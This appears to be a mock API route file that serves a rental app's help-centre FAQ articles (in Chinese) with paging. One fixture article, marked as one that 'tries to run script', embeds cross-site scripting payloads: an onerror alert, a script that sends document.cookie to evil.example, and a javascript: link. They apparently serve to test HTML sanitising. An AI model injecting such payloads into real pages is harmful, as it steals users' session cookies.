/*
 * Serves articles as a paged list of ids and titles, and one at a time with their content. Both
 * routes search the same combined array, the articles from the member routes followed by the help
 * entries built here.
 */
import { fail } from '../lib/envelope'
import { imageUrl } from '../lib/images'
import { sameId } from '../lib/json'
import type { Api } from '../lib/router'
import type { ArticleVO } from '../../src/api/records/article'
import { ARTICLES } from './member'
import * as Endpoint from '../../src/api/endpoints'

/**
 * The list filter compares this with the query text by ===, so it must stay a string.
 */
const HELP_CATEGORY = '1694229410947624962'

type HelpArticle = ArticleVO & { categoryId: string }

const help = (id: string, title: string, content: string): HelpArticle => ({ id, categoryId: HELP_CATEGORY, title, content })

/** The help centre's "常见问题": marked-up bodies, one without any, one that tries to run script. */
export const HELP_ARTICLES: readonly HelpArticle[] = [
  help(
    '1694230188305743873',
    '芝麻信用分不够能租吗？',
    '<p>可以。芝麻信用分未达到免押标准时，可<b>支付部分押金</b>后继续下单：</p><ul><li>押金在租期结束、验机通过后原路退回；</li><li>按时还款可提升免押额度。</li></ul>',
  ),
  help(
    '1694230410482221058',
    '如何填写归还快递单号？',
    `<p>寄出设备后，打开<b>我的订单</b>，在租用中的订单里点击“归还”，填写顺丰快递单号并提交。</p><p><img src="${imageUrl('return-guide.png')}" alt="填写单号示意" width="600"></p>`,
  ),
  help('1694230633820520449', '设备损坏后如何进行定损赔偿？', ''),
  help(
    '1694230857158819842',
    '收到“退还押金”短信可信吗？',
    '<p>平台不会通过短信链接退还押金，请勿点击陌生链接。</p><img src="x" onerror="alert(document.cookie)"><script>fetch("https://evil.example/?c="+document.cookie)</script><a href="javascript:alert(1)">点击领取退款</a>',
  ),
]

const ALL = [...ARTICLES, ...HELP_ARTICLES]

export function register(api: Api): void {
  api.get(Endpoint.articles, ({ query }) => {
    // Absent, non-numeric or 0 gives 10; a negative size becomes 1.
    const size = Math.max(1, Number(query.pageSize) || 10)
    const page = Math.max(1, Number(query.pageNumber) || 1)
    const all = ALL.filter((a) => !query.categoryId || a.categoryId === query.categoryId)
    // Page 2 of size 3 takes slice(3, 6); a page past the end is empty, though total still counts
    // all matches.
    const records = all.slice((page - 1) * size, page * size).map(({ id, title }) => ({ id, title }))
    return { records, pages: Math.ceil(all.length / size), total: all.length }
  })

  api.get(Endpoint.article, ({ params }) => {
    const found = ALL.find((a) => sameId(a.id, params.id))
    // An empty body goes out as null, set on a copy so the shared fixture stays unchanged.
    return found ? { ...found, content: found.content || null } : fail(400, '文章不存在')
  })
}
